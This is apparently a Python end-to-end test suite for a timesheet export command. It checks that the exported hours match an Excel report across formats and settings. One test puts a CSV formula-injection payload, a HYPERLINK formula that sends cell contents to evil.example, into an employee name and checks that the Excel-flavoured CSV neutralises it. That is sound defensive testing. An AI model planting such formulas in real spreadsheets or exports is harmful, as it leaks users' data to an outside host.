"""End to end: `velmoric hours` exports the report's hours. Pivoted back by employee, day, activity and
customer or order, the rows give every data row, sum row and total of the workbook `velmoric report` writes
with the same settings, block by block and for all blocks together; the four formats hold the same rows; text
in a numeric column fails the export as it fails the report."""

import csv
import io
import json
import os
import sqlite3
import unittest
from collections import defaultdict

import openpyxl

import report_sheet
import velmoric_e2e as e2e

MONTH = ("--year", "2024", "--month", "3")

# What the fixture adds to the demo company's March, each a case the sums must survive: type 5, billable hours
# without an order (NULL and 0), an employee missing from the employee table, a
# non-billable transaction with two invoice lines, a date with a time of day, a day past the 29th, and an
# order name with both CSV separators and quotes.
FIXTURE_SQL = """
INSERT INTO TransMain (tl_EmployeeRef, ActivitiesRef, CustomerRef, OrderRef, ProjectRef, Date, Amount, TransType)
VALUES (101, 12, 10001, NULL, NULL, '2024-03-11', 1.25, 1),
       (101, 12, 10001, 0, NULL, '2024-03-11', 2.5, 1),
       (101, 12, 10001, 5001, NULL, '2024-03-12', 3.75, 5),
       (101, 20, NULL, NULL, NULL, '2024-03-12', 1.5, 5),
       (102, 20, NULL, NULL, NULL, '2024-03-15 13:30:00', 0.75, 1),
       (999, 12, 10002, 5002, NULL, '2024-03-13', 6, 1),
       (999, 21, NULL, NULL, NULL, '2024-03-31', 2, 1),
       (103, 22, NULL, NULL, NULL, '2024-03-30', 3, 1);
INSERT INTO TransInvoice (TransMainRef, ArticleRef, ArticlePrice, Amount)
SELECT ID, 'A', 100, Amount FROM TransMain WHERE tl_EmployeeRef IN (101, 999) AND Date >= '2024-03-11'
  AND Date < '2024-03-14' AND CustomerRef IS NOT NULL AND ID > (SELECT MAX(ID) - 8 FROM TransMain);
INSERT INTO TransInvoice (TransMainRef, ArticleRef, ArticlePrice, Amount)
SELECT ID, 'B', 0, 0 FROM TransMain WHERE Date = '2024-03-30' AND tl_EmployeeRef = 103 AND ActivitiesRef = 22;
INSERT INTO TransInvoice (TransMainRef, ArticleRef, ArticlePrice, Amount)
SELECT ID, 'C', 0, 0 FROM TransMain WHERE Date = '2024-03-30' AND tl_EmployeeRef = 103 AND ActivitiesRef = 22;
UPDATE ORDRE SET kommentarer = 'Tak, vegg; "nytt"' WHERE Ordrenr = 5003;
"""

SETTINGS = {
    "per customer": (),
    "per order": ("--group", "order"),
    "per order with the hours without an order": ("--group", "order", "--include-without-order"),
    "neither": ("--group", "none"),
    "type 5": ("--include-type5",),
    "all together": ("--all-together",),
    "all together per order, type 5, without order": ("--all-together", "--group", "order", "--include-type5",
                                                      "--include-without-order"),
    "selection": ("--employees", "101..103", "--activities", "10;12;20..21", "--customer-from", "10002"),
    "order range": ("--group", "order", "--order-from", "5002", "--order-to", "5010"),
}


def setUpModule():
    global ws, db
    ws = e2e.Workspace("--employees", "5", "--months", "3")
    db = ws.db
    with sqlite3.connect(db) as con:
        con.executescript(FIXTURE_SQL)


def tearDownModule():
    ws.remove()


def export(*args, fmt="json"):
    code, out, err = e2e.run("hours", "--db", db, "--format", fmt, *args)
    assert code == 0, (code, err)
    return out


def rows_of(text):
    return json.loads(text)


def empty(value):
    return value is None or value == ""


def cell(value):
    """A key cell of the sheet as the export writes it: numbers as whole numbers, empty as None."""
    if empty(value):
        return None
    return int(value) if isinstance(value, (int, float)) else value


def add_days(target, key, days):
    for day, hours in days.items():
        target[key][day] = round(target[key].get(day, 0) + hours, 4)


def sheet_block(sheet, block, group_column):
    """{"billable"|"non_billable": {key: {day: hours}}} and {"sums": {section: (month sum, {day: hours})}} of
    one block; day 0 holds the month's sum (column D) of each row."""
    found = {"billable": defaultdict(dict), "non_billable": defaultdict(dict)}
    for section, rows in (("billable", block.billable_rows), ("non_billable", block.non_billable_rows)):
        for row in rows:
            key = (cell(sheet.cell(row, 1).value),
                   cell(sheet.cell(row, 2).value) if section == "billable" and group_column else None)
            days = report_sheet.days(sheet, row)
            days[0] = round(report_sheet.number(sheet.cell(row, report_sheet.SUM_COLUMN).value), 4)
            add_days(found[section], key, days)
    sums = {}
    for section, row in (("billable", block.billable_sum), ("non_billable", block.non_billable_sum),
                         ("total", block.total)):
        days = report_sheet.days(sheet, row)
        days[0] = round(report_sheet.number(sheet.cell(row, report_sheet.SUM_COLUMN).value), 4)
        sums[section] = days
    return found, sums


def pivot(rows, group_field):
    """The export's rows in the shape of sheet_block, for the rows given."""
    found = {"billable": defaultdict(dict), "non_billable": defaultdict(dict)}
    sums = {"billable": {}, "non_billable": {}, "total": {}}
    for r in rows:
        section = "billable" if r["billable"] else "non_billable"
        day = int(r["date"][8:])
        key = (r["activity_number"], r[group_field] if section == "billable" else None)
        for d in (day, 0):
            add_days(found[section], key, {d: r["hours"]})
            for total in (section, "total"):
                sums[total][d] = round(sums[total].get(d, 0) + r["hours"], 4)
    return found, sums


def without_zeros(found):
    """Drops days without hours and rows without any."""
    if isinstance(found, dict) and all(isinstance(v, (int, float)) for v in found.values()):
        return {k: v for k, v in found.items() if v}
    cleaned = {k: without_zeros(v) for k, v in found.items()}
    return {k: v for k, v in cleaned.items() if v}


class RowsAddUpToTheReport(unittest.TestCase):
    def test_every_setting(self):
        for name, options in SETTINGS.items():
            with self.subTest(name):
                self.compare(name, options)

    def compare(self, name, options):
        path = ws.path(name.replace(" ", "_").replace(",", "") + ".xlsx")
        code, out, err = e2e.run("report", "--db", db, *MONTH, "-o", path, "--quiet", *options)
        self.assertEqual(code, 0, err)
        sheet = openpyxl.load_workbook(path, data_only=True).active
        blocks = report_sheet.read_blocks(sheet)
        rows = rows_of(export(*MONTH, *options))
        grouping = options[options.index("--group") + 1] if "--group" in options else "customer"
        group_field = "order_number" if grouping == "order" else "customer_number"
        if grouping == "none":
            self.assertTrue(all(empty(r["customer_number"]) and empty(r["customer_name"]) for r in rows))
        if "--all-together" in options:
            self.assertEqual(len(blocks), 1)
            parts = [(blocks[0], rows)]
        else:
            by_name = defaultdict(list)
            for r in rows:
                by_name[r["employee_name"]].append(r)
            self.assertEqual(set(by_name) - {b.name for b in blocks}, set(), "rows of employees without a block")
            parts = [(b, by_name.get(b.name, [])) for b in blocks]
        grand = defaultdict(float)
        for block, block_rows in parts:
            found, sums = sheet_block(sheet, block, grouping != "none")
            want, want_sums = pivot(block_rows, group_field)
            self.assertEqual(without_zeros(want), without_zeros(found), block.name)
            self.assertEqual(without_zeros(want_sums), without_zeros(sums), block.name)
            for day, hours in sums["total"].items():
                grand[day] += hours
        _, all_sums = pivot(rows, group_field)
        self.assertEqual(without_zeros(all_sums["total"]), without_zeros({d: round(h, 4) for d, h in grand.items()}))
        self.assertGreater(len(rows), 0)

    def test_the_employee_missing_from_the_employee_table(self):
        # One block per employee has none for 999; all together counts its hours, as the report does.
        numbers = {r["employee_number"] for r in rows_of(export(*MONTH))}
        together = {r["employee_number"] for r in rows_of(export(*MONTH, "--all-together"))}
        self.assertNotIn(999, numbers)
        self.assertEqual(together - numbers, {999})


def normalised(rows):
    """Rows of any format as (field: text) with hours as numbers, for comparing formats."""
    result = []
    for r in rows:
        r = dict(r)
        r["hours"] = float(str(r["hours"]).replace(",", "."))
        r["billable"] = str(r["billable"]).lower() in ("1", "true")
        for k, v in r.items():
            if k not in ("hours", "billable"):
                r[k] = "" if v is None else str(v)
        result.append(r)
    return result


class Formats(unittest.TestCase):
    def test_the_four_formats_hold_the_same_rows(self):
        options = (*MONTH, "--group", "order", "--include-without-order")
        raw = {}
        for fmt in ("csv", "csv-excel", "json", "jsonl"):
            done = e2e.subprocess.run([e2e.VELMORIC, "hours", "--db", db, "--format", fmt, *options],
                                      capture_output=True)
            self.assertEqual(done.returncode, 0, done.stderr)
            raw[fmt] = done.stdout
        plain = raw["csv"].decode("utf-8")
        self.assertTrue(plain.startswith("employee_number,employee_name,date,activity_number,activity_name,"
                                         "order_number,order_name,billable,hours\r\n"))
        self.assertTrue(all(line.endswith("\r") for line in plain.split("\n")[:-1]))
        excel = raw["csv-excel"]
        self.assertTrue(excel.startswith(b"\xef\xbb\xbfemployee_number;employee_name;"))
        self.assertIn(b";7,5\r\n", excel)
        self.assertNotIn(b";7.5", excel)
        via_csv = normalised(csv.DictReader(io.StringIO(plain, newline="")))
        via_excel = normalised(csv.DictReader(io.StringIO(excel.decode("utf-8-sig"), newline=""), delimiter=";"))
        via_json = normalised(json.loads(raw["json"]))
        via_jsonl = normalised(json.loads(line) for line in raw["jsonl"].decode("utf-8").splitlines())
        self.assertGreater(len(via_csv), 100)
        for other in (via_excel, via_json, via_jsonl):
            self.assertEqual(via_csv, other)
        # A name with both separators, quotes and a Norwegian letter survives both CSV flavours.
        self.assertTrue(any(r["order_name"].endswith('Tak, vegg; "nytt"') for r in via_csv))
        self.assertTrue(any("Å" in r["order_name"] for r in via_csv))

    def test_an_empty_selection_gives_the_header_or_an_empty_array(self):
        for fmt, want in (("csv", "employee_number,"), ("json", "[]\n"), ("jsonl", "")):
            with self.subTest(fmt):
                code, out, err = e2e.run("hours", "--db", db, "--year", "2023", "--month", "3", "--format", fmt)
                self.assertEqual(code, 0, err)
                self.assertTrue(out.startswith(want) if want else out == "", out)
                self.assertIn("finds no hours", err)


class OutputFile(unittest.TestCase):
    def test_the_file_takes_the_format_of_its_name_and_is_replaced_whole(self):
        path = ws.path("mars.json")
        with open(path, "w") as f:
            f.write("old")
        code, out, err = e2e.run("hours", "--db", db, *MONTH, "-o", path)
        self.assertEqual(code, 0, err)
        with open(path) as f:
            self.assertGreater(len(json.load(f)), 0)
        self.assertEqual([n for n in os.listdir(ws.folder) if n.endswith(".tmp")], [])

    def test_refusals(self):
        cases = [
            (("-o", ws.path("x.json"), "--format", "csv"), "contradicts"),
            (("-o", db), "database file itself"),
            (("--format", "xml"), "--format"),
            (("--shading",), "shading"),
            (("--params", "|||||||2024|3|-1|0|1|0|0|", "--group", "order"), "--params excludes"),
            (("-o", ws.path("mars.xlsx")), "hours writes csv, csv-excel, json and jsonl, not .xlsx"),
            (("-o", ws.path("mars.pdf"), "--format", "csv"), "hours writes csv, csv-excel, json and jsonl, not .pdf"),
        ]
        for args, message in cases:
            with self.subTest(args):
                code, out, err = e2e.run("hours", "--db", db, *MONTH, *args)
                self.assertEqual(code, 2, err)
                self.assertIn(message, err)

    def test_params_give_the_same_rows_as_the_options(self):
        by_options = export(*MONTH, "--group", "order", "--include-type5")
        by_params = export("--params", "|||||||2024|3|-1|0|2|-1|0|")
        self.assertEqual(by_options, by_params)


class FiguresTheReportCannotHold(unittest.TestCase):
    def test_the_export_refuses_them_with_the_reports_reason_and_keeps_the_target(self):
        for amount, reason in (("1e20", "Overflow"), ("9.3e14", "Overflow"), ("9e999", "Type mismatch")):
            with self.subTest(amount):
                bad = ws.copy_db("figure.db")
                with sqlite3.connect(bad) as con:
                    # A transaction's hours, and its invoice lines' where it is billable.
                    first = con.execute("SELECT MIN(ID) FROM TransMain WHERE Date LIKE '2024-03%' AND "
                                        "TransType <> 5").fetchone()[0]
                    con.execute("UPDATE TransMain SET Amount = " + amount + " WHERE ID = ?", (first,))
                    con.execute("UPDATE TransInvoice SET Amount = " + amount + " WHERE TransMainRef = ?", (first,))
                code, _, err = e2e.run("report", "--db", bad, *MONTH, "-o", ws.path("figure.xlsx"), "--quiet")
                self.assertEqual(code, 1, err)
                self.assertIn(reason, err)
                for fmt in ("csv", "csv-excel", "json", "jsonl"):
                    target = ws.path("kept." + ("csv" if fmt.startswith("csv") else fmt))
                    with open(target, "w") as f:
                        f.write("kept")
                    code, _, err = e2e.run("hours", "--db", bad, *MONTH, "--format", fmt, "-o", target)
                    self.assertEqual(code, 1, err)
                    self.assertIn("velmoric: the hours cannot be exported: " + reason + ": the hours of employee ",
                                  err)
                    with open(target) as f:
                        self.assertEqual(f.read(), "kept")
                os.remove(ws.path("figure.xlsx"))


class TextsAsTheWorkbookHasThem(unittest.TestCase):
    """csv-excel keeps a name from running as a formula in a spreadsheet, csv (for programs) keeps it as it is;
    a text ends at a NUL in every format, as in the workbook."""

    def test_formulas_and_nul(self):
        names = ws.copy_db("names.db")
        with sqlite3.connect(names) as con:
            con.execute("UPDATE c_Name SET Name = '=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")' WHERE ID = "
                        "(SELECT NameID FROM tl_Employee WHERE EmployeeNumber = 101)")
            con.execute("UPDATE Activities SET ActivityName = '-Adm' || char(0) || 'xxx' WHERE ActivityID = 20")
        excel = e2e.run("hours", "--db", names, *MONTH, "--format", "csv-excel")
        plain = e2e.run("hours", "--db", names, *MONTH, "--format", "csv")
        as_json = e2e.run("hours", "--db", names, *MONTH, "--format", "json")
        for code, _, err in (excel, plain, as_json):
            self.assertEqual(code, 0, err)
        excel_rows = list(csv.DictReader(io.StringIO(excel[1].lstrip("\ufeff")), delimiter=";"))
        plain_rows = list(csv.DictReader(io.StringIO(plain[1])))
        self.assertGreater(len(plain_rows), 0)
        self.assertEqual({r["employee_name"] for r in excel_rows if r["employee_number"] == "101"},
                         {"'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"})
        self.assertEqual({r["employee_name"] for r in plain_rows if r["employee_number"] == "101"},
                         {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"})
        for rows, adm in ((excel_rows, "'-Adm"), (plain_rows, "-Adm")):
            self.assertIn(adm, {r["activity_name"] for r in rows})
            self.assertTrue(all(not r["hours"].startswith("'") for r in rows))
        self.assertIn("-Adm", {r["activity_name"] for r in json.loads(as_json[1])})
        self.assertNotIn("\0", excel[1] + plain[1] + as_json[1])


class TextInNumericColumns(unittest.TestCase):
    def test_a_value_that_is_no_number_fails_and_a_number_held_as_text_counts(self):
        bad = ws.copy_db("bad.db")
        with sqlite3.connect(bad) as con:
            first, amount = con.execute("SELECT ID, Amount FROM TransMain WHERE Date LIKE '2024-03%' "
                                        "ORDER BY ID LIMIT 1").fetchone()
            con.execute("UPDATE TransMain SET Amount = CAST(Amount AS TEXT) WHERE Date LIKE '2024-03%'")
        code, out, err = e2e.run("hours", "--db", bad, *MONTH, "--format", "json")
        self.assertEqual(code, 0, err)
        self.assertEqual(rows_of(out), rows_of(export(*MONTH)))
        with sqlite3.connect(bad) as con:
            con.execute("UPDATE TransMain SET Amount = 'abc' WHERE ID = ?", (first,))
        target = ws.path("kept.csv")
        with open(target, "w") as f:
            f.write("kept")
        code, out, err = e2e.run("hours", "--db", bad, *MONTH, "-o", target)
        self.assertEqual(code, 1, err)
        self.assertIn("Error converting data type varchar to numeric. (TransMain.Amount: 'abc')", err)
        with open(target) as f:
            self.assertEqual(f.read(), "kept")


WITHOUT_ORDER_SQL = """
SELECT COUNT(DISTINCT tm.ID), IFNULL(SUM(ti.Amount), 0)
FROM TransMain tm
LEFT JOIN TransInvoice ti ON ti.TransMainRef = tm.ID
JOIN Activities a ON a.ActivityID = tm.ActivitiesRef
JOIN ActivityTypes at ON at.ActivityType = a.ActivityType
WHERE at.Statistic = 2 AND IFNULL(a.ToInvoice, 0) <> 0 AND IFNULL(tm.CustomerRef, 0) <> 0
  AND IFNULL(tm.OrderRef, 0) = 0 AND IFNULL(tm.TransType, 0) <> 5 AND substr(tm.Date, 1, 7) = '2024-03'
  AND (? OR tm.tl_EmployeeRef IN (SELECT EmployeeNumber FROM tl_Employee))
"""


def without_order_warning(together, what, decimal=",", group=" "):
    """The warning for the fixture's March, from a plain query that shares no code with the program."""
    with sqlite3.connect("file:%s?mode=ro" % db, uri=True) as con:
        transactions, hours = con.execute(WITHOUT_ORDER_SQL, (together,)).fetchone()
    text = "%.4f" % hours
    while text.endswith("0") and not text.endswith(".0"):
        text = text[:-1]
    whole, fraction = text.split(".")
    whole = "{:,}".format(int(whole)).replace(",", group)
    return ("velmoric: warning: %s%s%s billable hours without an order (%d transactions) are not in %s; "
            "--include-without-order adds them\n" % (whole, decimal, fraction, transactions, what))


class HoursWithoutAnOrder(unittest.TestCase):
    """Per order, the billable hours without an order are left out, as the component's option says; the report
    and the export say so on standard error, with the count and the hours, and still succeed."""

    def test_both_commands_say_what_they_leave_out(self):
        report = ws.path("without-order.xlsx")
        for together in ((), ("--all-together",)):
            with self.subTest(together=together):
                args = (*MONTH, "--group", "order", *together)
                code, out, err = e2e.run("hours", "--db", db, *args, "-o", ws.path("without-order.csv"))
                self.assertEqual(code, 0, err)
                self.assertEqual(err, without_order_warning(bool(together), "these rows"))
                code, out, err = e2e.run("report", "--db", db, *args, "-o", report)
                self.assertEqual(code, 0, err)
                self.assertTrue(err.endswith(without_order_warning(bool(together), "this report")), err)
                code, out, err = e2e.run("report", "--db", db, *args, "-o", report, "--locale", "en-US")
                self.assertTrue(err.endswith(without_order_warning(bool(together), "this report", ".", ",")), err)
                for command in ("hours", "report"):
                    code, out, err = e2e.run(command, "--db", db, *args, "-o", report if command == "report"
                                             else ws.path("quiet.csv"), "--quiet")
                    self.assertEqual((code, out, err), (0, "", ""), command)

    def test_no_word_where_nothing_is_left_out_for_want_of_an_order(self):
        for args in (("--group", "order", "--include-without-order"), ("--group", "customer"), ("--group", "none"),
                     ("--group", "order", "--order-from", "5002", "--order-to", "5010")):
            with self.subTest(args=args):
                code, out, err = e2e.run("hours", "--db", db, *MONTH, *args, "-o", ws.path("all.csv"))
                self.assertEqual((code, err), (0, ""))
                code, out, err = e2e.run("report", "--db", db, *MONTH, *args, "-o", ws.path("all.xlsx"))
                self.assertEqual(code, 0, err)
                self.assertNotIn("warning", err)


class WhereTheRowsAndTheReportDiffer(unittest.TestCase):
    """The one place where the rows do not add up to the report's cells: the per-order report sums its days
    per order and activity, with no condition on the customer, where its month's sum (column D) and the rows
    keep to the billable hours with a customer. A billable transaction of an order without a customer is in
    that row's day cell, and nowhere else."""

    def test_an_order_s_hours_without_a_customer_are_in_the_day_cells_only(self):
        changed = ws.copy_db("order-without-customer.db")
        rows = rows_of(export(*MONTH, "--group", "order"))
        first = next(r for r in rows if r["billable"])
        with sqlite3.connect(changed) as con:
            cursor = con.execute(
                "INSERT INTO TransMain (tl_EmployeeRef, ActivitiesRef, CustomerRef, OrderRef, ProjectRef, Date, "
                "Amount, TransType) VALUES (?, ?, NULL, ?, NULL, '2024-03-28', 4, 1)",
                (first["employee_number"], first["activity_number"], first["order_number"]))
            con.execute("INSERT INTO TransInvoice (TransMainRef, ArticleRef, ArticlePrice, Amount) "
                        "VALUES (?, 'A', 100, 4)", (cursor.lastrowid,))
        code, out, err = e2e.run("hours", "--db", changed, "--format", "json", *MONTH, "--group", "order")
        self.assertEqual(code, 0, err)
        self.assertEqual(rows_of(out), rows_of(export(*MONTH, "--group", "order")))
        path = ws.path("order-without-customer.xlsx")
        code, out, err = e2e.run("report", "--db", changed, *MONTH, "--group", "order", "-o", path, "--quiet")
        self.assertEqual(code, 0, err)
        sheet = openpyxl.load_workbook(path, data_only=True).active
        block = next(b for b in report_sheet.read_blocks(sheet) if b.name == first["employee_name"])
        found, _ = sheet_block(sheet, block, True)
        want, _ = pivot([r for r in rows if r["employee_name"] == first["employee_name"]], "order_number")
        key = (first["activity_number"], first["order_number"])
        self.assertEqual(found["billable"][key][0], want["billable"][key][0])  # column D: as the rows
        self.assertEqual(found["billable"][key].get(28, 0), round(want["billable"][key].get(28, 0) + 4, 4))
        found["billable"][key][28] = want["billable"][key].get(28, 0)
        self.assertEqual(without_zeros(found), without_zeros(want))


if __name__ == "__main__":
    e2e.parse_arguments()
    unittest.main()
